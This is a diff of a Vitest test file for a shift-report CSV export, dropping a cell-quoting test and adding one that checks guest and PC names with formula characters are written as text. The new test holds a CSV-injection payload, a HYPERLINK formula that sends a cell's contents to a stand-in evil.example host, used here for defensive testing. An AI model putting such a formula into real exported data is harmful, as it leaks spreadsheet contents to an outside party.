@@ -1,7 +1,7 @@
 import { describe, expect, it } from "vitest";
 import type { Transaction } from "../../../shared/records.ts";
 import type { ShiftReport } from "../../../shared/reports.ts";
-import { csvAmount, csvCell, shiftCsv } from "./shift-csv.ts";
+import { csvAmount, shiftCsv } from "./shift-csv.ts";
 import type { LedgerNames } from "./shift-csv.ts";
 
 /** Reads RFC 4180 text back into rows of cells, as a spreadsheet program would. */
@@ -90,19 +90,6 @@ describe("csvAmount", () => {
   });
 });
 
-describe("csvCell", () => {
-  it.each([
-    ["plain", "plain"],
-    ["", ""],
-    ["a,b", '"a,b"'],
-    ['say "hi"', '"say ""hi"""'],
-    ["two\nlines", '"two\nlines"'],
-    ["cr\rhere", '"cr\rhere"'],
-  ])("%j is written %j", (text, cell) => {
-    expect(csvCell(text)).toBe(cell);
-  });
-});
-
 describe("shiftCsv", () => {
   it("writes a byte-order mark, LF line ends and no line feed after the last line", () => {
     const text = shiftCsv(report([entry({ amount: 100 })], 100), names);
@@ -145,6 +132,24 @@ describe("shiftCsv", () => {
       ["online", "7.00"],
       ["revenue", "132.00"],
       ["expected_cash", "150.00"],
+    ]);
+  });
+
+  it("shows a guest's or a PC's formula as text and keeps a refund a number", () => {
+    const formula = '=HYPERLINK("http://evil.example/?"&A1,"Open")';
+    const text = shiftCsv(
+      report([
+        entry({ kind: "refund", method: "balance", amount: -500, pcId: "pc_f", guestId: "g_f" }),
+      ]),
+      { pc: () => "@SUM(1+1)", guest: () => formula },
+    );
+    expect(readCsv(text.slice(1))[1]).toEqual([
+      "2024-03-13T09:05:07.089Z",
+      "refund",
+      "balance",
+      "-5.00",
+      "'@SUM(1+1)",
+      `'${formula}`,
     ]);
   });
 
